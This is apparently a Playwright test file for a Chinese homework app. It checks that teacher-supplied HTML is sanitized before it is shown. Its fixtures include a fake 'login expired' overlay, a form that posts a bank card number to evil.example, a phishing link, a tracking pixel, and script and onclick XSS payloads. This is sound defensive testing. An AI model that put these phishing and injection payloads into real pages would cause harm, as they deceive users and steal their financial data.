import { expect, test, type Page } from '@playwright/test'
import { openApp } from './support/app'
import { screenshot } from './support/screens'

const listLayer = (page: Page) => page.locator('.nav-layer[data-route="/homework_list_page"]')
const homeworkLayer = (page: Page) => page.locator('.nav-layer[data-route="/homework_page"]')
const CORRECTED = '第3讲 小数乘法 课后作业'

/** A teacher's HTML that tries to repaint the app, lay a fake sign-in over it and collect a card number. */
const HOSTILE = {
  content:
    '<style>body, .nav-layer { background: #c00 !important; } .homework-page__title { display: none }</style>' +
    '<p>完成课本第 <b>18</b> 页练习四，<i>写出过程</i>。</p><ul><li>第一题</li><li>第二题</li></ul>' +
    '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">登录已过期，请重新登录</div>',
  answer:
    '<table><tr><th>题号</th><th>答案</th></tr><tr><td>1</td><td>2.4</td></tr></table>' +
    '<form action="https://evil.example/collect" method="post">银行卡号<input name="card" placeholder="请输入银行卡号"><button>确认</button></form>',
  comment: '<p>书写<u>工整</u>，<a href="https://evil.example/phish" target="_top">查看详情</a></p><img src="https://tracker.example/pixel.png" alt="">',
}

test.describe('server HTML on the homework page', () => {
  test('a teacher HTML with a style block, a full-screen styled layer and a form shows as plain formatted text', async ({ page, context }) => {
    const tracked: string[] = []
    // On the context: the demo world's service worker passes the picture request on from there.
    await context.route('https://tracker.example/**', (route) => {
      tracked.push(route.request().url())
      return route.fulfill({ contentType: 'image/png', body: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64') })
    })
    await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<h1>钓鱼页</h1>' }))
    await openApp(page, { signedIn: true })
    await page.evaluate(() => void window.__nav.toNamed('/homework_list_page', { classesId: 7300001 }))
    const card = listLayer(page).locator('[data-test="homework-card"]').filter({ hasText: CORRECTED })
    await expect(card).toBeVisible()
    // The next homework detail carries the hostile HTML in all three of its HTML fields.
    await page.evaluate((hostile) => {
      const record = {
        id: 990001, homeworkId: 770991, studentName: '小明', nsNo: 'NS20230001', submitStatus: 1, submitStatusName: '已完成',
        homeworkName: '第3讲 小数乘法 课后作业', deadline: '2025-03-10 20:00:00', homeworkContent: hostile.content,
        contentFileUrlList: [], homeworkAnswer: hostile.answer, answerFileUrlList: null, studentAnswer: '2.4', teacherComment: hostile.comment,
        correctStatus: 1, correctStatusName: '已批改', statusName: null, studentFileUrlList: null,
      }
      window.__demo.fault('/api/v1.0/front/homework/detail', {
        kind: 'status', status: 200, once: true, contentType: 'application/json',
        body: JSON.stringify({ success: true, errCode: '0', errMessage: '', data: record }),
      })
    }, HOSTILE)
    await card.click()
    const hw = homeworkLayer(page)
    await expect(hw.getByText("登录已过期，请重新登录")).toBeVisible()

    // Plain formatted text: the bold, the italics, the list and the table are there.
    await expect(hw.locator('b', { hasText: '18' })).toBeVisible()
    await expect(hw.locator('li')).toHaveText(['第一题', '第二题'])
    await expect(hw.locator('th')).toHaveText(['题号', '答案'])
    // No style reached the app: the page keeps its own colours, nothing covers it, no field asks for a card.
    const painted = await page.evaluate(() => getComputedStyle(document.body).backgroundColor)
    expect(painted).not.toBe('rgb(204, 0, 0)')
    expect(await hw.locator('style, [style*="fixed"], .van-overlay, form, input[name="card"]').count()).toBe(0)
    const layer = hw.getByText('登录已过期，请重新登录')
    await expect(layer).toBeVisible()
    const box = (await layer.boundingBox())!
    expect(box.height).toBeLessThan(100)
    await expect(hw.getByText('银行卡号确认')).toBeVisible()
    // The picture loads (lazily, once it is in view), without telling its host where from.
    await hw.locator('img[src^="https://tracker.example/"]').scrollIntoViewIfNeeded()
    await expect.poll(() => tracked.length).toBeGreaterThan(0)
    // The demo world's service worker sends the picture request on itself and drops the policy on the way,
    // so what is checked here is the picture's own policy, which a browser without that worker applies.
    expect(await hw.locator('img[src^="https://tracker.example/"]').evaluate((img: HTMLImageElement) => img.referrerPolicy)).toBe('no-referrer')
    await screenshot(page, 'homework-hostile-html.png')

    // A link opens the app's web page; the app's own document stays where it is.
    const before = page.url()
    await hw.getByText('查看详情').click()
    await expect(page.locator('.nav-layer[data-route="/webviewPage"]')).toHaveCount(1)
    expect(page.url()).toBe(before)
  })
})

test.describe('server HTML cleaner in the browser', () => {
  const cases: [string, string, string, string][] = [
    ['a style block', '<style>body{display:none}</style><p>题目</p>', '<p>题目</p>', 'style'],
    ['a style attribute', '<div style="position:fixed;inset:0">层</div>', '<div>层</div>', '[style]'],
    ['classes and ids', '<p class="van-overlay" id="app">字</p>', '<p>字</p>', '[class],[id]'],
    ['a form and its fields', '<form action="https://evil.example"><input name="card"><button>提交</button></form>', '提交', 'form,input,button'],
    ['a frame, a video, an SVG', '<iframe src="https://evil.example"></iframe><video></video><svg><circle/></svg>说明', '说明', 'iframe,video,svg'],
    ['a script and a handler', '<b onclick="alert(1)">粗</b><script>alert(1)</script>', '<b>粗</b>', 'script,[onclick]'],
    ['a link target and a script address', '<a href="https://h5.example/x" target="_top">甲</a><a href="javascript:alert(1)">乙</a>', '<a href="https://h5.example/x" rel="noopener noreferrer">甲</a><a>乙</a>', '[target]'],
    ['a picture over http or inline', '<img src="http://cdn.example/a.png"><img src="data:image/png;base64,AA">', '', 'img'],
  ]

  test('keeps formatting, lists, tables, links and https pictures, and nothing else', async ({ page }) => {
    await page.goto('/demo/harness/webview.html?serverHtml=1&url=')
    await page.waitForFunction(() => typeof (window as unknown as { sanitizeServerHtml?: unknown }).sanitizeServerHtml === 'function')
    const clean = (html: string) => page.evaluate((h) => (window as unknown as { sanitizeServerHtml: (x: string) => string }).sanitizeServerHtml(h), html)
    for (const [label, html, expected, gone] of cases) {
      const out = await clean(html)
      expect(out, label).toBe(expected)
      const left = await page.evaluate(
        ([h, sel]) => {
          const box = document.createElement('div')
          box.innerHTML = h
          return box.querySelectorAll(sel).length
        },
        [out, gone] as const,
      )
      expect(left, label).toBe(0)
    }
    const kept = await clean(
      '<h3>题</h3><p><b>1</b><i>2</i><u>3</u><s>4</s><sub>5</sub><sup>6</sup></p><ol start="2"><li>甲</li></ol>' +
        '<table><tr><th colspan="2">表</th></tr></table><img src="https://cdn.example/a.png" alt="图">',
    )
    expect(kept).toBe(
      '<h3>题</h3><p><b>1</b><i>2</i><u>3</u><s>4</s><sub>5</sub><sup>6</sup></p><ol start="2"><li>甲</li></ol>' +
        '<table><tbody><tr><th colspan="2">表</th></tr></tbody></table><img src="https://cdn.example/a.png" alt="图" referrerpolicy="no-referrer" loading="lazy">',
    )
  })
})
